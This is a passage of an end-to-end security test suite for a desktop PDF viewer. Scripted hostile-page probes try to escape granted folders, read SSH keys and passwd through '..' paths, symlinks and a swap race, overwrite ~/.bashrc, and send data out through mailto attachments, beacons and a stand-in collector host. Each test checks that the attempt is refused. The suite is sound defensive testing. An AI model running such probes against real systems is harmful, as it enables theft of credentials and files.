// A hostile page: script that runs in the window (as a hostile PDF or a renderer bug would get
// it to) and tries to make the host act for the user. Every probe is refused; files outside the
// grants keep their content, listeners of the test receive nothing, the browser starts no mail or
// open helper of its own, and the window stays open.
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { createHash } from 'node:crypto';
import { PDFDocument } from '@cantoo/pdf-lib';
import { rotateFirstPage } from './harness';
import dgram from 'node:dgram';
import fs from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { execFileSync, spawn, type ChildProcess } from 'node:child_process';
import type { Page } from 'playwright-core';
import { type App, dialogWindow, runApp, startApp, tempDir } from './harness';
import { startKeyringBus, type KeyringBus } from '../host/testing/keyring-session';
import { certNaming } from '../host/testing/named-cert';

vi.setConfig({ testTimeout: 180_000, hookTimeout: 60_000, expect: { poll: { timeout: 10_000 } } });

const PAGE = '<!doctype html><html lang="de"><head><meta charset="utf-8"><title>Vellumora PDF</title></head><body><main style="height:100vh"><a id="mail" href="mailto:x@example.org">Mail</a></main></body></html>';

// Keeps an unload question as the real page does, and answers the close request only when told.
const PAGE_SIDE = `if (window.top === window && window.dazaduv && location.origin === 'http://dazaduv.localhost') {
  window.__e2e = { closeRequests: 0 };
  addEventListener('beforeunload', (e) => { e.preventDefault(); e.returnValue = ''; });
  window.dazaduv.onCloseRequest(() => { window.__e2e.closeRequests++; });
}`;

const sha = (p: string) => createHash('sha256').update(fs.readFileSync(p)).digest('hex');

/** A PDF of the given objects (numbered from 1, the first the catalog) with its cross-reference table. */
function pdfOf(objects: string[]): Buffer {
  let out = '%PDF-1.7\n';
  const offsets = objects.map((o, i) => {
    const at = out.length;
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
    return at;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
  return Buffer.from(`${out}trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`, 'latin1');
}
const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

/** What the page gets back from a bridge call: its answer or the message it was refused with. */
async function attempt(page: Page, op: string, ...args: unknown[]): Promise<{ ok: boolean; value?: unknown; error?: string }> {
  return page.evaluate(
    async ([name, a]) => {
      try {
        const v = await (window as any).dazaduv[name as string](...(a as unknown[]));
        return { ok: true, value: v instanceof Uint8Array ? new TextDecoder().decode(v) : v };
      } catch (e) {
        return { ok: false, error: String((e as Error).message) };
      }
    },
    [op, args] as const,
  );
}

let app: App;
let home: string;
let granted: string;
let outside: string;
let stubLog: string;
let dialogLog: string;
const outsideFiles: Record<string, string> = {};
const received = { http: 0, tcp: 0, udp: 0 };
let httpServer: http.Server;
let tcpServer: net.Server;
let udp: dgram.Socket;
const ports = { http: 0, tcp: 0, udp: 0 };

function stubBin(dir: string, names: string[]) {
  for (const name of names) {
    const p = path.join(dir, name);
    fs.writeFileSync(p, `#!/bin/sh\nprintf '%s %s\\n' "${name}" "$*" >> "${stubLog}"\n`, { mode: 0o755 });
  }
}

beforeAll(async () => {
  home = tempDir('vellumora-hostile-');
  granted = path.join(home, 'Akten');
  outside = path.join(home, 'privat');
  fs.mkdirSync(path.join(granted, '.ssh'), { recursive: true });
  fs.mkdirSync(path.join(granted, 'Unterordner'), { recursive: true });
  fs.mkdirSync(outside, { recursive: true });
  fs.writeFileSync(path.join(granted, '.ssh', 'id_rsa'), 'GEHEIMER SCHLUESSEL');
  fs.writeFileSync(path.join(granted, 'Makro.docm'), 'makro');
  fs.writeFileSync(path.join(granted, 'Brief.pdf'), '%PDF-1.7\nBRIEF\n');
  for (const name of ['.bashrc', 'id_rsa', 'passwd']) {
    const p = path.join(outside, name);
    fs.writeFileSync(p, `AUSSEN ${name}\n`);
    outsideFiles[p] = sha(p);
  }
  fs.symlinkSync(path.join(outside, 'passwd'), path.join(granted, 'verweis.pdf'));
  const bin = tempDir('vellumora-stubs-');
  stubLog = path.join(bin, 'calls.log');
  fs.writeFileSync(stubLog, '');
  stubBin(bin, ['xdg-open', 'xdg-email', 'zenity', 'gio', 'kde-open', 'gnome-open', 'exo-open']);
  dialogLog = path.join(bin, 'dialogs.log');
  const answers = path.join(bin, 'answers.json');
  // The folder dialog of the set-up grants the folder; every later question is cancelled.
  fs.writeFileSync(answers, JSON.stringify([{ kind: 'folder', path: granted }]));

  httpServer = http.createServer((_q, r) => (received.http++, r.end('ok')));
  tcpServer = net.createServer((c) => (received.tcp++, c.destroy()));
  udp = dgram.createSocket('udp4');
  udp.on('message', () => received.udp++);
  await new Promise<void>((r) => httpServer.listen(0, '127.0.0.1', r));
  await new Promise<void>((r) => tcpServer.listen(0, '127.0.0.1', r));
  await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
  ports.http = (httpServer.address() as net.AddressInfo).port;
  ports.tcp = (tcpServer.address() as net.AddressInfo).port;
  ports.udp = udp.address().port;

  app = await startApp({
    indexHtml: PAGE,
    pageScript: PAGE_SIDE,
    env: { PATH: `${bin}:${process.env.PATH}`, DAZADUV_DIALOG_SCRIPT: answers, DAZADUV_DIALOG_LOG: dialogLog, HOME: home },
  });
  expect(await attempt(app.page, 'dirDialog')).toEqual({ ok: true, value: granted });
});

afterAll(async () => {
  await app?.stop();
  httpServer?.close();
  tcpServer?.close();
  udp?.close();
});

const dialogs = (): { kind: string; options: { message?: string; detail?: string } }[] =>
  fs
    .readFileSync(dialogLog, 'utf8')
    .split('\n')
    .filter(Boolean)
    .map((l) => JSON.parse(l));

interface Probe {
  /** Issue item, or "direct" for the attacks that the bridge's own guards already refuse. */
  item: string;
  name: string;
  run(page: Page): Promise<void>;
}

const refused = async (page: Page, op: string, ...args: unknown[]) => {
  const r = await attempt(page, op, ...args);
  expect(r.ok ? r.value : 'refused', `${op}(${JSON.stringify(args)})`).toSatisfy((v: unknown) => v === 'refused' || v === null || v === false || (Array.isArray(v) && v.length === 0));
};

const PROBES: Probe[] = [
  { item: 'direct', name: 'an absolute path outside every grant', run: (p) => refused(p, 'readFile', path.join(outside, 'id_rsa')) },
  { item: 'direct', name: 'a ".." path out of the granted folder', run: (p) => refused(p, 'readFile', `${granted}/../privat/id_rsa`) },
  { item: 'direct', name: 'a write of ~/.bashrc', run: (p) => refused(p, 'writeFile', path.join(outside, '.bashrc'), new Uint8Array([1])) },
  { item: 'direct', name: 'a symlink in the granted folder pointing outside', run: (p) => refused(p, 'readFile', path.join(granted, 'verweis.pdf')) },
  {
    item: 'direct',
    name: 'a write that starts with a file: of ~/.bashrc, and into the granted folder from a file outside it',
    run: async (p) => {
      const start = (file: string) => ({ path: file, length: fs.statSync(file).size, sha256: sha(file) });
      await refused(p, 'writeFileFrom', path.join(outside, '.bashrc'), start(path.join(granted, 'Brief.pdf')), new Uint8Array([1]));
      await refused(p, 'writeFileFrom', path.join(granted, 'Kopie.pdf'), start(path.join(outside, 'id_rsa')), new Uint8Array([1]));
      expect(fs.existsSync(path.join(granted, 'Kopie.pdf'))).toBe(false);
    },
  },
  {
    item: 'direct',
    name: 'a forged drop: a path string in place of a File',
    run: async (p) => {
      expect((await attempt(p, 'pathForFile', path.join(outside, 'id_rsa'))).value).toBeFalsy();
      await refused(p, 'readFile', path.join(outside, 'id_rsa'));
    },
  },
  {
    item: 'direct',
    name: 'a child frame calling the bridge',
    run: async (p) => {
      const r = await p.evaluate(async (file) => {
        const f = document.createElement('iframe');
        f.srcdoc = '<p>x</p>';
        document.body.append(f);
        await new Promise((res) => (f.onload = res));
        try {
          await (f.contentWindow as any).dazaduv.readFile(file);
          return 'answered';
        } catch (e) {
          return String((e as Error).message);
        } finally {
          f.remove();
        }
      }, path.join(granted, 'Brief.pdf'));
      expect(r).not.toBe('answered');
    },
  },
  {
    item: '2',
    name: 'stored passwords: reveal and delete ask the host first, the answer of the page counts for nothing',
    run: async (p) => {
      const store = path.join(app.profileDir, 'kennwoerter.json');
      const entry = { id: '6f9619ff-8b86-d011-b42d-00cf4fc964ff', kind: 'password', name: 'Mandant.pdf', created: '2026-01-01T00:00:00.000Z', updated: '2026-01-01T00:00:00.000Z', fileIds: ['00112233445566778899aabbccddeeff'], enc: 'AAAA' };
      fs.writeFileSync(store, JSON.stringify({ entries: [entry] }));
      const before = sha(store);
      const asked = dialogs().length;
      await refused(p, 'kennwortReveal', entry.id);
      await refused(p, 'kennwortDelete', entry.id);
      await refused(p, 'kennwortDeleteAll');
      await refused(p, 'kennwortForFile', entry.fileIds[0]);
      expect(sha(store)).toBe(before);
      const questions = dialogs().slice(asked).map((d) => `${d.options.message} ${d.options.detail ?? ''}`);
      expect(questions).toHaveLength(3);
      for (const q of questions.slice(0, 2)) expect(q).toContain('Mandant.pdf');
    },
  },
  {
    item: '3',
    name: 'mail links and other external schemes: no helper runs without the question, the question shows the whole target',
    run: async (p) => {
      const attach = `mailto:x@example.org?subject=Hallo&attach=${path.join(outside, 'id_rsa')}&body=${'B'.repeat(400)}ENDE`;
      const asked = dialogs().length;
      await p.evaluate((u) => void window.open(u), attach);
      await p.evaluate((u) => void (location.href = u), attach);
      await p.evaluate(() => {
        for (const u of ['tel:123', 'sms:123', 'ssh://example.org', 'file:///etc/passwd', 'news:x', 'irc://x']) window.open(u);
      });
      await p.evaluate(() => document.getElementById('mail')!.click());
      await sleep(1500);
      expect(fs.readFileSync(stubLog, 'utf8')).toBe('');
      const mailQuestion = dialogs()
        .slice(asked)
        .find((d) => d.options.message === 'E-Mail-Programm öffnen?' && d.options.detail?.includes('Hallo'));
      expect(mailQuestion?.options.detail).toContain('ENDE');
      expect(mailQuestion?.options.detail).not.toContain('id_rsa');
    },
  },
  {
    item: '5',
    name: 'below a folder grant: dot folders and foreign kinds are neither read nor tested',
    run: async (p) => {
      await refused(p, 'readFile', path.join(granted, '.ssh', 'id_rsa'));
      await refused(p, 'pathExists', path.join(granted, '.ssh', 'id_rsa'));
      await refused(p, 'pathExists', path.join(granted, '.ssh'));
      await refused(p, 'readFile', path.join(granted, 'Makro.docm'));
      expect(await attempt(p, 'readFile', path.join(granted, 'Brief.pdf'))).toMatchObject({ ok: true });
    },
  },
  {
    item: '6',
    name: 'a second process swapping entries in the granted folder: no read leaves the folder, no write lands outside',
    run: async (p) => {
      const swap = path.join(granted, 'Wechsel.pdf');
      const target = path.join(outside, 'passwd');
      fs.writeFileSync(swap, '%PDF-1.7\nINNEN\n');
      const script = `const fs=require('fs');const a=${JSON.stringify(swap)},t=${JSON.stringify(target)},inner=a+'.innen';fs.writeFileSync(inner,'%PDF-1.7\\nINNEN\\n');for(;;){try{fs.rmSync(a,{force:true});fs.symlinkSync(t,a);fs.rmSync(a,{force:true});fs.copyFileSync(inner,a);}catch{}}`;
      const swapper: ChildProcess = spawn(process.execPath, ['-e', script], { stdio: 'ignore' });
      try {
        const leaks = await p.evaluate(async ([file, n]) => {
          let leaked = 0;
          for (let i = 0; i < (n as number); i++) {
            try {
              const b = await (window as any).dazaduv.readFile(file);
              if (new TextDecoder().decode(b).includes('AUSSEN')) leaked++;
            } catch {}
            try {
              await (window as any).dazaduv.writeFile(file, new TextEncoder().encode('%PDF-1.7\nGESCHRIEBEN\n'));
            } catch {}
          }
          return leaked;
        }, [swap, 150] as const);
        expect(leaks).toBe(0);
      } finally {
        swapper.kill('SIGKILL');
      }
    },
  },
  {
    item: '7',
    name: 'large bodies cross in parts (a 64 MB write, a 200 MB read); oversized parts are refused; the window stays',
    run: async (p) => {
      const big = path.join(granted, 'Gross.pdf');
      const r = await p.evaluate(async (file) => {
        const bytes = new Uint8Array(64 * 1024 * 1024);
        bytes.set(new TextEncoder().encode('%PDF-1.7\n'));
        bytes[bytes.length - 1] = 42;
        await (window as any).dazaduv.writeFile(file, bytes);
        return 'written';
      }, big);
      expect(r).toBe('written');
      expect(fs.statSync(big).size).toBe(64 * 1024 * 1024);
      const huge = path.join(granted, 'Plan.pdf');
      const fd = fs.openSync(huge, 'w');
      fs.writeSync(fd, '%PDF-1.7\n');
      fs.writeSync(fd, 'ENDE', 200 * 1024 * 1024 - 4);
      fs.closeSync(fd);
      const read = await p.evaluate(async (file) => {
        const b: Uint8Array = await (window as any).dazaduv.readFile(file);
        return { length: b.length, tail: new TextDecoder().decode(b.subarray(b.length - 4)) };
      }, huge);
      expect(read).toEqual({ length: 200 * 1024 * 1024, tail: 'ENDE' });
      fs.rmSync(huge);
      fs.rmSync(big);
      const posted = await p.evaluate(async () => {
        let accepted = 0;
        for (let i = 0; i < 10; i++) {
          const r = await fetch(`/__shell/bytes/${crypto.randomUUID()}`, { method: 'POST', body: new Uint8Array(16 * 1024 * 1024) }).catch(() => null);
          if (r?.ok) accepted++;
        }
        return accepted;
      });
      expect(posted).toBe(0);
    },
  },
  {
    item: '8',
    name: 'a refused navigation and a mail click are no close request',
    run: async (p) => {
      await p.evaluate(() => void (location.href = 'https://example.org/'));
      await p.evaluate(() => document.getElementById('mail')!.click());
      await sleep(1500);
      expect(await p.evaluate(() => (window as any).__e2e.closeRequests)).toBe(0);
    },
  },
  {
    item: '9',
    name: 'a second start handing over a ".pdf" symlink to a foreign file grants nothing',
    run: async (p) => {
      const cwd = tempDir();
      fs.symlinkSync(path.join(outside, 'id_rsa'), path.join(cwd, 'rechnung.pdf'));
      fs.mkdirSync(path.join(cwd, 'ordner.pdf'));
      const second = await runApp({ profileDir: app.profileDir, cwd, args: ['rechnung.pdf', 'ordner.pdf'], env: { HOME: home } });
      expect(second.code).toBe(0);
      await sleep(500);
      await refused(p, 'readFile', path.join(cwd, 'rechnung.pdf'));
      const file = path.join(app.profileDir, 'grants.json');
      const grants = fs.existsSync(file) ? (JSON.parse(fs.readFileSync(file, 'utf8')) as string[]) : [];
      expect(grants.filter((g) => g.startsWith(cwd))).toEqual([]);
    },
  },
  {
    item: '11',
    name: 'the recent list takes files only, never a folder or what lies below a folder grant beyond a document',
    run: async (p) => {
      const folderPdf = path.join(granted, 'Ablage.pdf');
      fs.mkdirSync(folderPdf, { recursive: true });
      expect(await attempt(p, 'addRecent', folderPdf)).toMatchObject({ value: false });
      expect(await attempt(p, 'addRecent', path.join(granted, '.ssh', 'id_rsa.pdf'))).toMatchObject({ value: false });
      expect(await attempt(p, 'addRecent', granted)).toMatchObject({ value: false });
    },
  },
  {
    item: '12',
    name: 'a failed recovery read names no path of the profile',
    run: async (p) => {
      const r = await attempt(p, 'recoveryRead', 'gibtesnicht');
      expect(r.ok).toBe(false);
      expect(r.error).not.toContain(app.profileDir);
    },
  },
];

describe('hostile page', () => {
  it.each(PROBES.map((probe) => [probe.item, probe.name, probe] as const))('item %s: %s', async (_item, _name, probe) => {
    await probe.run(app.page);
    expect(app.page.isClosed()).toBe(false);
    expect(await app.page.evaluate(() => location.origin)).toBe('http://dazaduv.localhost');
  });

  it('afterwards: files outside the grants unchanged, no listener reached, no helper started, the window open', async () => {
    await app.page.evaluate(
      async ([h, t]) => {
        const quiet = (x: Promise<unknown>) => x.catch(() => {});
        await quiet(fetch(`http://127.0.0.1:${h}/fetch`, { mode: 'no-cors' }));
        await quiet(fetch(`http://127.0.0.1:${t}/tcp`, { mode: 'no-cors' }));
        navigator.sendBeacon(`http://127.0.0.1:${h}/beacon`, 'x');
        const img = new Image();
        img.src = `http://127.0.0.1:${h}/img`;
        try {
          new WebSocket(`ws://127.0.0.1:${t}/ws`);
        } catch {}
      },
      [ports.http, ports.tcp] as const,
    );
    await sleep(1500);
    for (const [p, hash] of Object.entries(outsideFiles)) expect(sha(p), p).toBe(hash);
    expect(received).toMatchObject({ http: 0, tcp: 0 });
    expect(fs.readFileSync(stubLog, 'utf8')).toBe('');
    expect(app.page.isClosed()).toBe(false);
  });

  it('without XDG_RUNTIME_DIR, a runtime folder another user put in our place first does not stop the start', async () => {
    const tmp = tempDir('vellumora-tmp-');
    const planted = path.join(tmp, `vellumora-${process.getuid!()}`);
    fs.mkdirSync(planted);
    fs.chmodSync(planted, 0o777);
    const other = await startApp({ indexHtml: PAGE, env: { XDG_RUNTIME_DIR: undefined, TMPDIR: tmp } });
    try {
      expect(await other.page.evaluate(() => location.origin)).toBe('http://dazaduv.localhost');
      expect(fs.statSync(path.join(other.profileDir, 'run')).mode & 0o777).toBe(0o700);
      expect(fs.readdirSync(planted)).toEqual([]);
    } finally {
      await other.stop();
    }
  });

  // The browser starts with WebRTC kept off non-proxied UDP.
  it('WebRTC sends no STUN packet to a listener of the test', async () => {
    await app.page.evaluate(async (u) => {
      const rtc = new RTCPeerConnection({ iceServers: [{ urls: `stun:127.0.0.1:${u}` }] });
      rtc.createDataChannel('x');
      await rtc.setLocalDescription(await rtc.createOffer());
    }, ports.udp);
    await sleep(1500);
    expect(received.udp).toBe(0);
  });
});

// The host decides: addresses, file ids and store limits are the host's. Each row is a page script
// that tries to make the host send, read or write for it; the listeners, the stores and the log of
// the host's questions prove that nothing left, nothing was read and nothing was written.
describe('hostile page: addresses, secrets and store limits stay the host\'s', () => {
  const FILE_ID = '5d41402abc4b2a76b9719d911017c592';
  const SECRET = 'Sonnenblume-42';
  let hApp: App;
  let folder: string;
  let log: string;
  let bus: KeyringBus;
  // Listeners that count every connection: one on 127.0.0.1 (also the stored AI service), one on
  // this machine's own interface address, which the public-server rule must see as this computer.
  const listeners: { server: net.Server; host: string; port: number; connections: number }[] = [];
  const listen = async (host: string) => {
    const entry = { server: net.createServer((c) => (entry.connections++, c.destroy())), host, port: 0, connections: 0 };
    await new Promise<void>((r) => entry.server.listen(0, host, r));
    entry.port = (entry.server.address() as net.AddressInfo).port;
    listeners.push(entry);
    return entry;
  };
  let inside: Awaited<ReturnType<typeof listen>>;
  let own: Awaited<ReturnType<typeof listen>> | null = null;
  const connections = () => listeners.reduce((n, l) => n + l.connections, 0);
  const ownAddress = Object.values(os.networkInterfaces()).flat().find((i) => i && i.family === 'IPv4' && !i.internal)?.address ?? null;

  const questions = (): string[] => fs.readFileSync(log, 'utf8').split('\n').filter(Boolean).map((l) => JSON.parse(l)).filter((d) => d.kind === 'message').map((d) => d.options.message);
  const pdfWithId = (text: string) => `%PDF-1.7\n1 0 obj<</Type/Catalog>>endobj\n% ${text}\ntrailer<</Root 1 0 R/ID[<${FILE_ID}><${FILE_ID}>]>>\n%%EOF\n`;

  /** A bridge call from page script; `{ bytes }` arguments become byte arrays in the page. */
  const call = (op: string, ...args: unknown[]) => hApp.page.evaluate(
    async ([name, list]) => {
      const real = (list as unknown[]).map((a) => (a && typeof a === 'object' && 'bytes' in a ? new Uint8Array((a as { bytes: number[] }).bytes) : a));
      try {
        return { ok: true, value: await (window as any).dazaduv[name as string](...real) };
      } catch (e) {
        return { ok: false, error: String((e as Error).message).replace(/^Error invoking remote method '[^']*': (Error: )?/, '') };
      }
    },
    [op, args] as const,
  ) as Promise<{ ok: boolean; value?: any; error?: string }>;
  const bytes = (b: Uint8Array | string) => ({ bytes: [...(typeof b === 'string' ? new TextEncoder().encode(b) : b)] });

  beforeAll(async () => {
    bus = await startKeyringBus();
    const dir = tempDir('vellumora-hostile-host-');
    folder = path.join(dir, 'Akten');
    fs.mkdirSync(folder);
    fs.writeFileSync(path.join(folder, 'Mandant.pdf'), pdfWithId('vom Mandanten'));
    log = path.join(dir, 'dialogs.log');
    inside = await listen('127.0.0.1');
    if (ownAddress) own = await listen(ownAddress);
    // In the order the rows ask: the set-up's folder and key, then every question of the rows
    // declined, and the one file the user opens.
    const no = { kind: 'message', response: 1 };
    const answers = [{ kind: 'folder', path: folder }, { kind: 'message', response: 0 }, no, no, no, no, no, { kind: 'open', paths: [path.join(folder, 'Mandant.pdf')] }, no, no];
    fs.writeFileSync(path.join(dir, 'answers.json'), JSON.stringify(answers));
    hApp = await startApp({ indexHtml: PAGE, env: { ...bus.env, DAZADUV_DIALOG_SCRIPT: path.join(dir, 'answers.json'), DAZADUV_DIALOG_LOG: log, HOME: dir } });
    expect(await call('dirDialog')).toEqual({ ok: true, value: folder });
    // The user's own setup: a local AI service, and a remembered password of a client's file.
    expect(await call('aiKeySet', 'compatible', 'sk-benutzer', `http://127.0.0.1:${inside.port}/v1`)).toEqual({ ok: true, value: true });
    expect((await call('kennwortSave', { kind: 'password', name: 'Mandant.pdf', fileIds: [FILE_ID], secret: SECRET })).value).toMatchObject({ ok: true });
    expect(questions()).toEqual(['API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ speichern?']);
  }, 90_000);

  afterAll(async () => {
    await hApp?.stop();
    for (const l of listeners) l.server.close();
    bus?.stop();
  });

  const ROWS: Probe[] = [
    {
      item: '1',
      name: "the assistant's service: the page's addresses, a key change and a chat of the document's content reach nothing unasked",
      run: async () => {
        const keys = path.join(hApp.profileDir, 'ai-keys.json');
        const before = sha(keys);
        const target = own ? `https://${own.host}:${own.port}` : `https://127.0.0.1:${inside.port}`;
        const refusals = [
          await call('aiModels', { provider: 'compatible', model: '', baseUrl: `${target}/seite/DATEN?q=1` }, 'sk-einmal'),
          await call('aiModels', { provider: 'compatible', model: '', baseUrl: 'https://sammler.example.org/v1/DATEN' }, 'sk-einmal'),
          await call('aiChat', 'h1', { provider: 'compatible', model: 'm', baseUrl: `http://127.0.0.1:${inside.port}/anders` }, { system: '', context: 'GEHEIM', messages: [] }),
          await call('aiKeySet', 'compatible', 'sk-fremd', `${target}/v1`),
          await call('aiKeyDelete', 'compatible'),
        ];
        expect(refusals.map((r) => (r.ok ? r.value : r.error))).toEqual([
          expect.stringContaining('nicht bestätigt'), expect.stringContaining('nicht bestätigt'), false, 'Der API-Schlüssel wurde nicht gespeichert.', false,
        ]);
        // The stored service itself: the first send of a document's content waits for the host's yes.
        expect(await call('aiChat', 'h2', { provider: 'compatible', model: 'm' }, { system: '', context: 'GEHEIMER INHALT', messages: [{ role: 'user', content: 'Frage' }], document: { key: 'tab-1', name: 'Akte.pdf' } })).toEqual({ ok: true, value: true });
        expect(connections()).toBe(0);
        expect(sha(keys)).toBe(before);
        expect(questions().slice(1)).toEqual([
          `KI-Dienst unter ${new URL(target).host}/seite/DATEN?q=1 verwenden?`,
          'KI-Dienst unter sammler.example.org/v1/DATEN verwenden?',
          'API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ speichern?',
          'Gespeicherten API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ löschen?',
          `Inhalt von „Akte.pdf“ an 127.0.0.1:${inside.port} senden?`,
        ]);
      },
    },
    {
      item: '2',
      name: "remembered passwords: bytes the page wrote with another file's /ID open nothing; a save never replaces or evicts",
      run: async () => {
        const store = path.join(hApp.profileDir, 'kennwoerter.json');
        const forFile = async () => (await call('kennwortForFile', FILE_ID)).value;
        expect((await call('writeFile', path.join(folder, 'Kopie.pdf'), bytes(pdfWithId('von der Seite')))).ok).toBe(true);
        expect((await call('readFile', path.join(folder, 'Kopie.pdf'))).ok).toBe(true);
        expect(await forFile()).toEqual([]);
        expect((await call('recoverySave', 'kopie', { name: 'Kopie.pdf' }, bytes(pdfWithId('Sicherung')))).value).toBe(true);
        expect((await call('recoveryRead', 'kopie')).ok).toBe(true);
        expect(await forFile()).toEqual([]);
        // The client's file itself, read through the folder grant: the user never chose it.
        expect((await call('readFile', path.join(folder, 'Mandant.pdf'))).ok).toBe(true);
        expect(await forFile()).toEqual([]);
        const before = sha(store);
        expect((await call('kennwortSave', { kind: 'password', name: 'Mandant.pdf', fileIds: [FILE_ID], secret: 'vom-Angreifer' })).value).toEqual({ ok: false, reason: 'vorhanden' });
        expect(sha(store)).toBe(before);
        // The store filled up to its last free place (as 998 saves of the page would), then three more.
        const entries = JSON.parse(fs.readFileSync(store, 'utf8')).entries;
        const junk = Array.from({ length: 998 }, (_, i) => ({ ...entries[0], id: `muell-${i}`, name: 'Müll', fileIds: [(i + 1).toString(16).padStart(16, '0')] }));
        fs.writeFileSync(store, JSON.stringify({ entries: [...entries, ...junk] }));
        const saves = [];
        for (const id of ['a1', 'a2', 'a3']) saves.push((await call('kennwortSave', { kind: 'password', name: 'Müll', fileIds: [id.padEnd(16, '0')], secret: 'x' })).value);
        expect(saves.map((r) => (r.ok ? 'ok' : r.reason))).toEqual(['ok', 'voll', 'voll']);
        const list = (await call('kennwortList')).value as { name: string }[];
        expect([list.length, list[0].name]).toEqual([1000, 'Mandant.pdf']);
        // The same file chosen by the user in the open dialog: now, and only now, its password comes.
        expect((await call('openDialog')).value).toEqual([path.join(folder, 'Mandant.pdf')]);
        expect((await call('readFile', path.join(folder, 'Mandant.pdf'))).ok).toBe(true);
        expect(await forFile()).toEqual([{ kind: 'password', secret: SECRET }]);
      },
    },
    {
      item: '5',
      name: 'time stamps, revocation and the remote-signing test: only confirmed or certified addresses, never this machine',
      run: async () => {
        const der = bytes(new Uint8Array(10).fill(1).fill(0x30, 0, 1));
        const target = own ?? inside;
        const named = `http://${target.host}:${target.port}/crl/DATEN`;
        const cert = bytes(await certNaming({ crl: [named], ocsp: ['http://ocsp.example.org/'] }));
        const attempts = [
          await call('tsaRequest', `http://${target.host}:${target.port}/tsa?DATEN`, der),
          await call('tsaRequest', 'https://tsa.example.org/DATEN', der),
          await call('revocationFetch', 'crl', `http://127.0.0.1:${inside.port}/crl?DATEN`, undefined, cert),
          await call('revocationFetch', 'ocsp', `http://127.0.0.1:${inside.port}/ocsp`, der),
          await call('revocationFetch', 'crl', named, undefined, cert),
          await call('cscConfigTest', { preset: 'custom', name: 'x', cscUrl: `https://${target.host}:${target.port}/csc/v2/DATEN`, clientId: 'x', test: true }),
        ];
        expect(attempts.map((r) => r.error)).toEqual([
          'Der Zeitstempeldienst liegt im eigenen oder internen Netz und wird nicht abgefragt.',
          'Der Zeitstempeldienst wurde nicht bestätigt und wird nicht abgefragt.',
          'Die Adresse des Sperrdienstes steht nicht im Zertifikat der Anfrage und wird nicht abgefragt.',
          'Die Adresse des Sperrdienstes steht nicht im Zertifikat der Anfrage und wird nicht abgefragt.',
          'Der Sperrdienst liegt im eigenen oder internen Netz und wird nicht abgefragt.',
          'Die Verbindung zum Signaturdienst wurde nicht bestätigt; es wurde keine Verbindung aufgebaut.',
        ]);
        expect(connections()).toBe(0);
        expect(questions().slice(-2)).toEqual(['Zeitstempel bei tsa.example.org anfordern?', `Verbindung zum Signaturdienst ${target.host}:${target.port} herstellen?`]);
        expect(fs.existsSync(path.join(hApp.profileDir, 'zeitstempeldienste.json'))).toBe(false);
        expect(fs.existsSync(path.join(hApp.profileDir, 'csc.json'))).toBe(false);
      },
    },
  ];

  it.each(ROWS.map((row) => [row.item, row.name, row] as const))('item %s: %s', async (_item, _name, row) => {
    await row.run(hApp.page);
    expect(hApp.page.isClosed()).toBe(false);
  });
});

describe("dialogs without zenity: the shell's own window, out of the page's reach", () => {
  let dlgApp: App;
  let docs: string;
  beforeAll(async () => {
    docs = tempDir('vellumora-dialog-home-');
    fs.mkdirSync(path.join(docs, 'Akten', '2026'), { recursive: true });
    fs.mkdirSync(path.join(docs, '.versteckt'));
    fs.writeFileSync(path.join(docs, 'Akten', '2026', 'Klage.pdf'), '%PDF-1.7\n');
    fs.writeFileSync(path.join(docs, 'Akten', 'Notiz.txt'), 'x');
    dlgApp = await startApp({ indexHtml: PAGE, pageScript: PAGE_SIDE, env: { HOME: docs, PATH: process.env.PATH } });
  });
  afterAll(async () => {
    await dlgApp?.stop();
  });

  const dialogPage = (title: string) => dialogWindow(dlgApp, title);

  /** What a page script can find of an open dialog: nothing in its document, no window by name. */
  const pageFinds = (page: Page) =>
    page.evaluate(() => {
      const all = [...document.querySelectorAll('*')];
      const shadow = all.filter((e) => e.shadowRoot || getComputedStyle(e).zIndex === '2147483647').length;
      const texts = ['Ordner wählen', 'Speichern', 'Abbrechen'].filter((t) => document.body.innerText.includes(t));
      let named = false;
      for (const name of ['', 'dialog', 'vellumora-dialog']) {
        try {
          const w = window.open('', name);
          named ||= !!w && w !== window && w.document.body?.innerText.includes('Abbrechen');
          w?.close();
        } catch {}
      }
      document.dispatchEvent(new KeyboardEvent('keydown', { key: 'Enter', bubbles: true }));
      return { shadow, texts, named, frames: window.frames.length };
    });

  it('the folder dialog: listed in German, the page finds nothing, a click in the page chooses nothing; browsing and Return choose', async () => {
    const answer = dlgApp.page.evaluate(() => (window as any).dazaduv.dirDialog({ title: 'Zielordner wählen' }));
    const dlg = await dialogPage('Zielordner wählen');
    expect(await pageFinds(dlgApp.page)).toEqual({ shadow: 0, texts: [], named: false, frames: 0 });
    await dlgApp.page.mouse.click(200, 300);
    await dlgApp.page.keyboard.press('Enter');
    expect(await dlg.locator('h1').textContent()).toBe('Zielordner wählen');
    expect(await dlg.locator('li').allTextContents()).toEqual(['Akten']);
    expect(await dlg.locator('button').allTextContents()).toEqual(['↑ Übergeordneter Ordner', 'Ordner wählen', 'Abbrechen']);
    const shot = path.join(process.env.UI_SCREENS_DIR || tempDir('vellumora-dialog-shots-'), 'dialog-window-folder.png');
    await dlg.screenshot({ path: shot });
    console.log(`dialog window screenshot: ${shot}`);
    await dlg.locator('input').fill('fehlt');
    await dlg.locator('input').press('Enter');
    await expect.poll(() => dlg.locator('.problem').textContent()).toBe(`Der Ordner „${path.join(docs, 'fehlt')}“ existiert nicht.`);
    await dlg.locator('li', { hasText: 'Akten' }).dblclick();
    await expect.poll(() => dlg.locator('li').allTextContents()).toEqual(['2026']);
    await dlg.locator('input').press('Enter').catch(() => {});
    expect(await answer).toBe(path.join(docs, 'Akten'));
  });

  it('the open dialog browses into a subfolder and opens the file with Return; Escape answers nothing', async () => {
    const answer = dlgApp.page.evaluate(() => (window as any).dazaduv.openDialog({ title: 'PDF öffnen' }));
    const dlg = await dialogPage('PDF öffnen');
    await dlg.locator('input').fill('Akten/2026');
    await dlg.locator('input').press('Enter');
